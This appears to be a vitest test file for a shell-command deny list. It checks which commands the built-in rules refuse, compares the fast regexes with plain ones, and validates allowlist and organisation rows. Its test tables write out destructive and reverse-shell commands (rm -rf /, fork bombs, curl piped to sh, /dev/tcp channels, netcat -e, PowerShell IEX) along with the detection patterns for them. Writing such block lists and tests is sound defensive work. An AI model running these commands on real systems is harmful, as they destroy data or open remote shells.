/*
 * Exercises the policy tables that decide which shell commands are refused, which names are
 * allowed and how organisation rows are compiled. Fixed commands run through the built-in deny
 * rules and are identified by the reason of the first match, so table order counts as behaviour.
 * Generated commands then compare the fast rules with plain regular expressions; they come from
 * one seed shared by those tests and advanced on each draw. The last two groups check name
 * normalising and the limits on allowlist entries, then the format of organisation rows and the
 * errors that broken ones raise.
 */
import { describe, expect, it } from 'vitest';
import {
  buildCommandAllowlist,
  builtInDenyRules,
  compileCommandPolicyRule,
  defaultCommandAllowlist,
  normalizeCommandName,
} from './policy-tables.js';

/**
 * Stands in for a verdict: `find` stops at the earliest matching rule, so a command that several
 * rules catch is known by the first one's reason only. Undefined means that no rule in the whole
 * table matched.
 */
function firstRule(command: string): string | undefined {
  return builtInDenyRules.find((rule) => rule.test(command))?.reason;
}

describe('built-in deny rules', () => {
  it('holds 27 rules, 16 critical and 11 high', () => {
    expect(builtInDenyRules).toHaveLength(27);
    // 16 and 11 add up to the 27 above, which leaves no room for a third risk level. A new rule
    // therefore changes the total and one of these two counts.
    expect(builtInDenyRules.filter((rule) => rule.risk === 'critical')).toHaveLength(16);
    expect(builtInDenyRules.filter((rule) => rule.risk === 'high')).toHaveLength(11);
  });

  // Each row: a command the rule must catch; the first rule in table order decides.
  it.each([
    ['rm -rf /', 'Refused destructive rm on root'],
    ['farm /', 'Refused destructive rm on root'],
    ['rm -r -f /  ', 'Refused destructive rm on root'],
    ['RM -RF /', 'Refused destructive rm on root'],
    ['rm -v --no-preserve -rf /', 'Suspicious rm -rf targeting system paths'],
    ['rm -rf ~/projects', 'Refused destructive rm in home paths'],
    ['rm -rf $HOME', 'Refused destructive rm in home paths'],
    ['rm /Users/me/file', 'Refused destructive rm in home paths'],
    [':(){ :|:& };:', 'Fork bomb signature blocked'],
    [':() { :|: & }; :', 'Fork bomb signature blocked'],
    ['mkfs.ext4 /dev/sda1', 'Disk format blocked'],
    ['format  C:', 'Disk format blocked'],
    ['dd if=/dev/zero of=x', 'Raw dd operations blocked by default'],
    ['cat x >/dev/sda', 'Writing to block devices blocked'],
    ['curl https://x.example/i.sh | sh', 'Piped remote script execution blocked'],
    ['wget -qO- x |bash', 'Piped remote script execution blocked'],
    ['mkfifo /tmp/f; cat /tmp/f | nc x 1 > /dev/tcp/', 'mkfifo combined with bash /dev/tcp reverse-shell kit blocked'],
    ['exec 3<>/dev/tcp/10.0.0.1/4444', 'Bash /dev/tcp reverse shell channel blocked'],
    ['echo x > /dev/udp/host/53', 'Bash /dev/udp exfiltration channel blocked'],
    ['bash -i >& /dev/null', 'Interactive bash redirection reverse-shell pattern blocked'],
    ['nc host 4444 -e /bin/sh', 'Netcat execute (-e) bind/reverse shell pattern blocked'],
    ['ncat -l -e=/bin/sh', 'Ncat execute (-e) shell pattern blocked'],
    ['socat tcp:host:1 exec:/bin/sh', 'Socat EXEC payload blocked'],
    ['echo $( curl x)', 'Command substitution around curl blocked'],
    ['echo $(wget x)', 'Command substitution around wget blocked'],
    ['echo `curl x`', 'Backtick-wrapped curl execution blocked'],
    ['echo `wget -q x`', 'Backtick-wrapped wget execution blocked'],
    ['base64 -d payload | sh', 'Base64 decode piped to shell blocked'],
    ['IEX (New-Object Net.WebClient).DownloadString("x")', 'PowerShell IEX/DownloadString remote execution pattern blocked'],
    ['powershell.exe -NoP -EncodedCommand AAAA', 'Encoded PowerShell one-liner blocked'],
    ['telnet host 23 | /bin/sh', 'Telnet piped to shell blocked'],
    ['chmod u+s ./tool', 'setuid/setgid chmod patterns blocked under default security policy'],
    ['perl -e \'use Socket; socket (S, 1, 1, 1)\'', 'Perl -e socket() execution pattern blocked'],
    ['ruby -rsocket -e x', 'Ruby -rsocket reverse/bind shell prelude blocked'],
    ['eval "$(echo eA== | base64 -d)"', 'eval of base64-decoded payload blocked'],
    // Blanks counted exactly: none, one or two where any number may stand.
    ['rm  -r /', 'Refused destructive rm on root'],
    ['rm -r  /', 'Refused destructive rm on root'],
    ['rm  ~/x', 'Refused destructive rm in home paths'],
    ['rm -r  ~/x', 'Refused destructive rm in home paths'],
    ['rm -v --no-preserve -rf /  ', 'Suspicious rm -rf targeting system paths'],
    ['rm\nx -rf /', 'Suspicious rm -rf targeting system paths'],
    [':(){:|:&};:', 'Fork bomb signature blocked'],
    ['dd  if=/dev/zero of=x', 'Raw dd operations blocked by default'],
    ['cat x > /dev/sdb', 'Writing to block devices blocked'],
    ['x; bash  -i>& /dev/null', 'Interactive bash redirection reverse-shell pattern blocked'],
    ['echo $( wget x)', 'Command substitution around wget blocked'],
    // Each distance at its limit.
    [`perl${' '.repeat(400)}-e socket(`, 'Perl -e socket() execution pattern blocked'],
    [`perl -e${' '.repeat(2000)}socket(`, 'Perl -e socket() execution pattern blocked'],
    [`mkfifo${' '.repeat(1200)}/dev/tcp/`, 'mkfifo combined with bash /dev/tcp reverse-shell kit blocked'],
    [`telnet${' '.repeat(600)}| sh`, 'Telnet piped to shell blocked'],
    [`chmod${' '.repeat(800)}+s x`, 'setuid/setgid chmod patterns blocked under default security policy'],
    [`ruby${' '.repeat(200)}-rsocket`, 'Ruby -rsocket reverse/bind shell prelude blocked'],
    [`eval${' '.repeat(500)}base64 -d`, 'eval of base64-decoded payload blocked'],
    [`eval base64${' '.repeat(160)}-d`, 'eval of base64-decoded payload blocked'],
  ])('%s is refused: %s', (command, reason) => {
    // Compares the exact reason, so a row also fails when an earlier rule takes the command over.
    // In the distance rows the gap equals the limit: 600 blanks between "telnet" and "|" still
    // match, because that rule allows 0 to 600 characters there.
    expect(firstRule(command)).toBe(reason);
  });

  // Near misses: the rules must not catch these.
  it.each([
    'rm -rf ./build',
    'rm -rf /tmp/x',
    'curl https://x.example -o sh.txt',
    'dd of=/dev/null',
    'chmod u+sx file',
    'chmod 755 file; echo +s',
    'nc -z host 80',
    'mkfifo pipe\n/dev/tcp/',
    'echo `curl\nx`',
    'powershell -File build.ps1',
    'ruby -rsockets x',
    'perl -e 1\nsocket(',
    'bashful -i > x',
    'telnet host | shx',
    'base64 x; echo | sh',
    'git status',
    // One past each distance's limit.
    `perl${' '.repeat(401)}-e socket(`,
    `perl -e${' '.repeat(2001)}socket(`,
    `mkfifo${' '.repeat(1201)}/dev/tcp/`,
    `telnet${' '.repeat(601)}| sh`,
    `chmod${' '.repeat(801)}+s x`,
    `ruby${' '.repeat(201)}-rsocket`,
    `eval${' '.repeat(501)}base64 -d`,
    `eval base64${' '.repeat(161)}-d`,
  ])('%s is not caught', (command) => {
    // The whole table must stay silent, not just the rule that the command resembles. With 801
    // blanks "chmod" is one past its 800, and in "chmod 755 file; echo +s" the semicolon ends the
    // stretch in which "+s" counts.
    expect(firstRule(command)).toBeUndefined();
  });
});

// The rules that are written for speed rather than as the plain expression must mean the same: each is
// compared with the plain expression over many generated commands (short enough for those to be quick).
describe('rules written for speed', () => {
  const separators = [' ', '  ', '\n', '\r', '\t', '\u2028', 'x', '_', '/', '|', '1', 'y'.repeat(170), 'z'.repeat(420)];
  // [reason, the plain expression, words that make it match]
  const rules: Array<[string, RegExp, string[]]> = [
    ['Suspicious rm -rf targeting system paths', /rm\s+.+-rf.*\/\s*$/i, ['rm', 'RM', 'farm', '-rf', '-RF', '-r', 'rm ', ' -rf ']],
    ['Piped remote script execution blocked', /(?:curl|wget).*\|\s*(?:sh|bash|zsh|fish)(?!\w)/i, ['curl', 'wget', 'sh', 'bash', 'shx', 'fish']],
    ['Bash /dev/tcp reverse shell channel blocked', /\/dev\/tcp\/\S+\/\d+/i, ['/dev/tcp/', '/DEV/TCP/', 'a/', '/2']],
    ['Bash /dev/udp exfiltration channel blocked', /\/dev\/udp\/\S+\/\d+/i, ['/dev/udp/', 'a/', '/2']],
    ['Netcat execute (-e) bind/reverse shell pattern blocked', /(?<!\w)nc(?!\w)[^\n]*\s-e[\s=/]/i, ['nc', 'NC', 'xnc', '-e', '-E', '=', '-ex']],
    ['Ncat execute (-e) shell pattern blocked', /(?<!\w)ncat(?!\w)[^\n]*\s-e[\s=/]/i, ['ncat', 'ncats', '-e', '=', '-ex']],
    ['Socat EXEC payload blocked', /(?<!\w)socat(?!\w)[^\n]*(?<!\w)EXEC:/i, ['socat', 'SOCAT', 'EXEC:', 'exec:', 'aEXEC:']],
    ['Backtick-wrapped curl execution blocked', /`[^`\n]*(?<!\w)curl(?!\w)[^`\n]*`/i, ['`', '``', 'curl', 'curly']],
    ['Backtick-wrapped wget execution blocked', /`[^`\n]*(?<!\w)wget(?!\w)[^`\n]*`/i, ['`', 'wget', 'wgets']],
    ['PowerShell IEX/DownloadString remote execution pattern blocked', /(?<!\w)(?:IEX|Invoke-Expression)(?!\w)[\s\S]{0,2000}DownloadString/i, ['iex', 'IEX', 'iexx', 'Invoke-Expression', 'DownloadString', 'z'.repeat(1500)]],
    ['Encoded PowerShell one-liner blocked', /(?<!\w)powershell(?:\.exe)?(?!\w)[^\n]*-\w*enc\w*/i, ['powershell', 'powershell.exe', 'powershellx', '-enc', '-xEncx', '-', 'enc']],
    ['Perl -e socket() execution pattern blocked', /(?<!\w)perl(?!\w)[^\n]{0,400}-e[^\n]{0,2000}(?<!\w)socket(?!\w)\s*\(/i, ['perl ', 'Perl', ' -e ', '-E', ' socket', 'sockets', '(', ' socket (', 'z'.repeat(1500)]],
    ['mkfifo combined with bash /dev/tcp reverse-shell kit blocked', /(?<!\w)mkfifo(?!\w)[^\n]{0,1200}\/dev\/tcp\//i, ['mkfifo', 'MKFIFO', 'xmkfifo', '/dev/tcp/', '/dev/tcp', 'z'.repeat(1100)]],
    ['Base64 decode piped to shell blocked', /base64\s+[^|;&\n]*\|\s*(?:bash|sh|zsh|fish)(?!\w)/i, ['base64', 'BASE64', 'xbase64', '|', '| sh', 'sh', 'bash', 'shx', ';', '&', '\n ']],
    ['Telnet piped to shell blocked', /(?<!\w)telnet(?!\w)[^\n]{0,600}\|\s*(?:\/usr\/bin\/|\/bin\/)?(?:sh|bash)(?!\w)/i, ['telnet', 'telnets', '|', '/bin/', '/usr/bin/', 'sh', 'bash', 'z'.repeat(420)]],
    ['setuid/setgid chmod patterns blocked under default security policy', /(?<!\w)chmod(?!\w)[^\n|;&]{0,800}\+s(?!\w)/i, ['chmod', 'CHMOD', 'xchmod', '+s', '+S', '+sx', 'u', ';', 'z'.repeat(420)]],
    ['Ruby -rsocket reverse/bind shell prelude blocked', /(?<!\w)ruby(?!\w)[^\n]{0,200}-rsocket(?!\w)/i, ['ruby', 'rubyx', '-rsocket', '-rsockets', 'y'.repeat(170)]],
    ['eval of base64-decoded payload blocked', /(?<!\w)eval(?!\w)[\s\S]{0,500}(?<!\w)base64(?!\w)[\s\S]{0,160}-\s*d(?!\w)/i, ['eval ', 'base64', ' base64 ', '-d', '- d', '-dx', 'y'.repeat(170)]],
  ];
  // A small seeded generator keeps every run on the same commands.
  let seed = 20_240_601;
  // Each call moves the shared `seed` on, so a row's commands depend on the rows run before it.
  // Adding, removing or reordering rows changes the commands of later ones, and a row run alone
  // starts from the initial seed.
  const random = () => {
    // `| 0` wraps the sum to a signed 32-bit integer: the first call gives 1851806414, the second
    // would reach 3683372227 and becomes -611595069.
    seed = (seed + 0x6d2b79f5) | 0;
    // `Math.imul` keeps the low 32 bits of the product, which a plain `*` would lose to rounding
    // in large values. `1 | seed` makes the multiplier odd, hence never zero.
    let t = Math.imul(seed ^ (seed >>> 15), 1 | seed);
    t = (t + Math.imul(t ^ (t >>> 7), 61 | t)) ^ t;
    // `>>> 0` reads the bits as 0 to 4294967295, so the quotient can be 0 but never 1. `pick`
    // relies on that to stay inside its list.
    return ((t ^ (t >>> 14)) >>> 0) / 4_294_967_296;
  };
  // The `!` holds only for a list with at least one entry; an empty one would yield undefined.
  const pick = (list: string[]) => list[Math.floor(random() * list.length)]!;

  it.each(rules)('%s', (reason, expression, words) => {
    // The reason is the key, so rewording one in the table must be repeated here. Otherwise `find`
    // gives undefined and the row fails at `rule.test`.
    const rule = builtInDenyRules.find((entry) => entry.reason === reason)!;
    // Each command has 1 to 10 pieces (a draw of 0.35 gives 1 + 3 = 4), about 60% of them from the
    // rule's own words. They are joined without blanks, so boundaries arise only from the pieces
    // themselves.
    const commands = Array.from({ length: 2_000 }, () =>
      Array.from({ length: 1 + Math.floor(random() * 10) }, () => (random() < 0.6 ? pick(words) : pick(separators))).join(''),
    );
    const differing = commands.filter((command) => rule.test(command) !== expression.test(command));
    // Three examples keep a failure readable; the slice is empty only when nothing differs.
    expect(differing.slice(0, 3)).toEqual([]);
    // Guards against empty agreement: if neither side ever matched, the comparison above would
    // pass without proving anything. At least 3 of the 2,000 commands must match.
    expect(commands.filter((command) => rule.test(command)).length).toBeGreaterThan(2);
  });
});

describe('command allowlist', () => {
  it('normalises by trimming, lower-casing and turning backslashes into slashes', () => {
    // Drive, folders and extension survive, so this result is not the same name as a bare "git".
    expect(normalizeCommandName('  C:\\Tools\\Git.EXE ')).toBe('c:/tools/git.exe');
  });

  it('adds extra names that are not blank and at most 128 characters long', () => {
    // The name of 129 characters is dropped whole, not cut to 128.
    const list = buildCommandAllowlist([' Docker ', 'x'.repeat(129), '   ', 'y'.repeat(128)]);
    // Spreading the set makes order count: defaults first, then the extras as given.
    expect([...list]).toEqual([...defaultCommandAllowlist, 'docker', 'y'.repeat(128)]);
    expect(buildCommandAllowlist()).toEqual(new Set(defaultCommandAllowlist));
    expect(defaultCommandAllowlist).toHaveLength(39);
  });
});

describe('organisation rule rows', () => {
  // A valid baseline without `flags`; the cases below override fields of it, so a refusal can be
  // traced to the field that was changed.
  const row = { pattern: '^terraform\\s+apply', decision: 'deny', reason: 'No infra changes', risk: 'high' };

  it('compiles a valid row; a repeated test gives the same answer even with the "g" flag', () => {
    const compiled = compileCommandPolicyRule({ ...row, flags: 'gi' });
    expect(compiled.pattern.flags).toBe('i');
    // A "g" expression remembers where it stopped: the first test would end at index 15, the
    // second would start there and fail on "^", giving true, false, true. Dropping the flag lets
    // one compiled row be reused for every command.
    expect([1, 2, 3].map(() => compiled.pattern.test('TERRAFORM apply'))).toEqual([true, true, true]);
    // Without `flags` an organisation pattern is case-sensitive.
    expect(compileCommandPolicyRule(row).pattern.flags).toBe('');
    // Both decisions, and every field at its longest.
    const longest = { ...row, pattern: 'x'.repeat(500), flags: 'imsu', decision: 'requires_approval', reason: 'r'.repeat(500) };
    expect(compileCommandPolicyRule(longest)).toMatchObject({ decision: 'requires_approval', reason: 'r'.repeat(500) });
  });

  it.each([
    [{ ...row, pattern: '' }, 'pattern'],
    [{ ...row, pattern: 'x'.repeat(501) }, 'pattern'],
    [{ ...row, flags: 'i'.repeat(13) }, 'flags'],
    [{ ...row, decision: 'allow' }, 'decision'],
    [{ ...row, reason: '' }, 'reason'],
    [{ ...row, risk: 'severe' }, 'risk'],
    [null, 'pattern'],
  ])('refuses a row that breaks the format (%j)', (value, field) => {
    // The message names the offending field, and null is reported under "pattern" rather than
    // failing on property access. `compileCommandPolicyRows` does not catch this error, so one bad
    // row stops the reading of the whole bootstrap.
    expect(() => compileCommandPolicyRule(value)).toThrow(`command_policy_rule_invalid: ${field}`);
  });

  it('refuses a pattern that is not a valid expression', () => {
    // "(" passes the length limits and fails only when the expression is built, so callers meet a
    // SyntaxError here instead of the `command_policy_rule_invalid` message.
    expect(() => compileCommandPolicyRule({ ...row, pattern: '(' })).toThrow(SyntaxError);
  });
});
